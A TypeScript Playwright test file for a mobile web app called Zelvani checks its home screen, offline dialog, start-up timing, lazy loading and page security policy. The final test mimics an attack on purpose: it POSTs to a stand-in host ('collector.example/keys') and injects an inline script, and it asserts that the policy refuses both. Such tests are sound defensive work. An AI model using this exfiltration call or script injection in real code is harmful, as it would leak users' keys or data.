import { expect, test } from 'vitest';
import type { Browser } from 'playwright-core';
import { routeToPeers } from './app_peers';
import { phonePage, tap, shotDir } from './support';
import { takePolicyViolations, useStage, type DistServer } from './stage';

let browser: Browser;
let server: DistServer;

useStage((stage) => ({ server, browser } = stage));

test('the built app opens its home screen on the dark background, and prints a sign-in it cannot make', async () => {
  const page = await phonePage(browser);
  // Nothing answers: no Auth emulator, no exchange, no geolocation service.
  await routeToPeers(page, server.origin, undefined);
  const errors: string[] = [];
  const lines: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  page.on('console', (m) => lines.push(m.text()));
  await page.goto(server.origin);
  const title = page.locator('[data-home-title]');
  await title.waitFor({ state: 'visible' });
  expect(await title.textContent()).toBe('Market');
  expect(await page.title()).toBe('Zelvani');
  expect(await page.locator('.home-bottom-bar .bar-item').allTextContents()).toEqual([
    'Watchlist',
    'Market',
    'Alerts',
    'Tournaments',
  ]);
  const background = await page.evaluate(() => getComputedStyle(document.body).backgroundColor);
  expect(background).toBe('rgb(24, 25, 29)');
  expect(page.viewportSize()).toEqual({ width: 390, height: 844 });
  // The failed anonymous sign-in is printed, and the start-up chain goes on without a user.
  await expect
    .poll(() => lines.some((l) => l.startsWith('Start-up: sign-in failed: ') && l.includes('auth/network-request-failed')), {
      timeout: 15000,
    })
    .toBe(true);
  expect(lines).toContain('Signing in anonymously');
  await expect.poll(() => lines).toContain('Dynamic link referrer: null');
  expect(errors).toEqual([]);
  await page.screenshot({ path: shotDir('zelvani-e2e') + '/app-start.png' });
  // The home screen is still usable.
  await tap(page.locator('.home-bottom-bar [data-view="watchlist"]'));
  await expect.poll(() => title.textContent()).toBe('Watchlist');
});

test('after a start without any outside service, losing the connection still shows the network-lost dialog', async () => {
  const page = await phonePage(browser);
  // No Auth emulator, no geolocation service, no exchange answers.
  await routeToPeers(page, server.origin, undefined);
  const lines: string[] = [];
  const errors: string[] = [];
  page.on('console', (m) => lines.push(m.text()));
  page.on('pageerror', (e) => errors.push(e.message));
  await page.goto(server.origin);
  await page.locator('[data-home-title]').waitFor({ state: 'visible' });
  await expect.poll(() => lines.some((l) => l.startsWith('Start-up: sign-in failed: ')), { timeout: 15000 }).toBe(true);
  // The connection goes once the app has loaded: Ionic fetches its touch modules when the page first idles, and a
  // browser that is offline by then cannot load them (a phone loads them from the app itself).
  await page.waitForLoadState('networkidle');

  await page.context().setOffline(true);
  const dialog = page.locator('[data-network-lost]');
  await dialog.waitFor({ state: 'visible', timeout: 5000 });
  expect(await dialog.textContent()).toContain('Network connection was lost');

  await page.context().setOffline(false);
  await dialog.waitFor({ state: 'detached', timeout: 5000 });
  expect(errors).toEqual([]);
});

/**
 * Runs in the page before the app: the time of the first frame that shows the home title, and the time of each
 * IndexedDB open with its database name (Firebase Authentication opens its own store as it starts).
 */
function startProbe(): void {
  const w = window as unknown as { titleFrame?: number; opens: [string, number][] };
  w.opens = [];
  const open = indexedDB.open.bind(indexedDB);
  indexedDB.open = (name: string, version?: number) => {
    w.opens.push([name, performance.now()]);
    return open(name, version);
  };
  const frame = () => {
    const title = document.querySelector('[data-home-title]');
    if (title !== null && (title.textContent ?? '').trim() !== '') {
      w.titleFrame = performance.now();
      return;
    }
    requestAnimationFrame(frame);
  };
  requestAnimationFrame(frame);
}

test('the home screen is painted before the start-up chain opens the sign-in service, and the chain still runs', async () => {
  const page = await phonePage(browser);
  await routeToPeers(page, server.origin, undefined);
  const lines: string[] = [];
  page.on('console', (m) => lines.push(m.text()));
  await page.addInitScript(startProbe);
  await page.goto(server.origin);
  await expect.poll(() => lines.some((l) => l.startsWith('Start-up: sign-in failed: ')), { timeout: 15000 }).toBe(true);
  await expect.poll(() => lines).toContain('Dynamic link referrer: null');
  const { titleFrame, opens } = await page.evaluate(() => {
    const w = window as unknown as { titleFrame?: number; opens: [string, number][] };
    return { titleFrame: w.titleFrame, opens: w.opens };
  });
  expect(titleFrame).toBeGreaterThan(0);
  const authOpens = opens.filter(([name]) => name === 'firebaseLocalStorageDb');
  expect(authOpens.length).toBeGreaterThan(0);
  for (const [, at] of authOpens) expect(at).toBeGreaterThan(titleFrame!);
});

/**
 * Runs in the page: for every frame, whether the app has put anything on the page and whether the home screen's
 * title is shown in it (no element around it hidden or transparent).
 */
function framesProbe(): void {
  const w = window as unknown as { frames: { app: boolean; title: boolean }[] };
  w.frames = [];
  const shown = (element: Element | null): boolean => {
    for (let e = element; e; e = e.parentElement) {
      const style = getComputedStyle(e);
      if (style.visibility === 'hidden' || style.display === 'none' || Number(style.opacity) === 0) return false;
    }
    return element !== null;
  };
  const frame = () => {
    const root = document.getElementById('root');
    const title = document.querySelector('[data-home-title]');
    const app = root !== null && root.childElementCount > 0;
    const titled = title !== null && (title.textContent ?? '').trim() !== '' && shown(title);
    if (app) w.frames.push({ app, title: titled });
    if (!titled) requestAnimationFrame(frame);
  };
  requestAnimationFrame(frame);
}

test('the first frame of the app shows the home screen, and a view\'s controller loads when the view first opens', async () => {
  const page = await phonePage(browser);
  await routeToPeers(page, server.origin, undefined);
  const chunks: string[] = [];
  page.on('request', (r) => {
    const m = /\/assets\/(tournament_list_bloc|watchlist_page_bloc)-[\w-]+\.js$/.exec(new URL(r.url()).pathname);
    if (m) chunks.push(m[1]);
  });
  await page.addInitScript(framesProbe);
  await page.goto(server.origin);
  await expect.poll(() => page.evaluate(() => (window as unknown as { frames: { title: boolean }[] }).frames.some((f) => f.title))).toBe(true);
  const frames = await page.evaluate(() => (window as unknown as { frames: { app: boolean; title: boolean }[] }).frames);
  expect(frames[0]).toEqual({ app: true, title: true });

  await page.locator('[data-market-tab]').waitFor();
  expect(chunks).toEqual([]);
  await tap(page.locator('.home-bottom-bar [data-view="tournaments"]'));
  await expect.poll(() => chunks).toEqual(['tournament_list_bloc']);
  await page.locator('[data-home-title]', { hasText: 'Tournaments' }).waitFor();
  await tap(page.locator('.home-bottom-bar [data-view="watchlist"]'));
  await expect.poll(() => chunks).toEqual(['tournament_list_bloc', 'watchlist_page_bloc']);
  await page.locator('[data-home-title]', { hasText: 'Watchlist' }).waitFor();
});

test('the built app runs under its page policy: no script but its own, no connection but to its hosts', async () => {
  const page = await phonePage(browser);
  await routeToPeers(page, server.origin, undefined);
  await page.goto(server.origin);
  await page.locator('[data-home-title]').waitFor({ state: 'visible' });
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toMatch(/(^|; )script-src 'self'(;|$)/);
  expect(policy).toMatch(/(^|; )connect-src 'self' [^;]*https:\/\/api\.binance\.com [^;]*wss:\/\/stream\.binance\.com:9443/);
  expect(takePolicyViolations()).toEqual([]);
  const refused = await page.evaluate(async () => {
    const seen = new Promise<string>((resolve) =>
      document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective + ' ' + e.blockedURI), { once: true }),
    );
    const sent = await fetch('https://collector.example/keys', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.body.append(script);
    return { sent, seen: await seen, injected: (window as unknown as { __injected?: boolean }).__injected === true };
  });
  expect(refused).toEqual({ sent: 'refused', seen: 'connect-src https://collector.example/keys', injected: false });
  // The shared set-up saw both refusals, so that one in any other test fails it.
  const taken: string[] = [];
  await expect
    .poll(() => {
      taken.push(...takePolicyViolations());
      return [taken.some((t) => t.includes('collector.example')), taken.some((t) => /script-src/.test(t))];
    })
    .toEqual([true, true]);
});
